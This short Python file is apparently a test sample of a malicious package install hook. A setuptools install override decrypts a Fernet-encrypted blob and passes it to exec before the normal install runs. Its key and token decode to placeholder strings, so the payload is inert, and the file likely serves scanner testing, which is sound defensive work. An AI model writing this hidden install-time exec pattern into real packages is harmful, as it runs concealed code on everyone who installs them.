from cryptography.fernet import Fernet
from setuptools.command.install import install


class Run(install):
    def run(self):
        exec(Fernet(b'bm90LWEtcmVhbC1rZXktYnV0LTMyLWJ5dGVzLWxvbmc=').decrypt(b'gAAAAABnb3RhLWZha2UtdG9rZW4tZm9yLXRlc3RzLW9ubHk='))
        install.run(self)
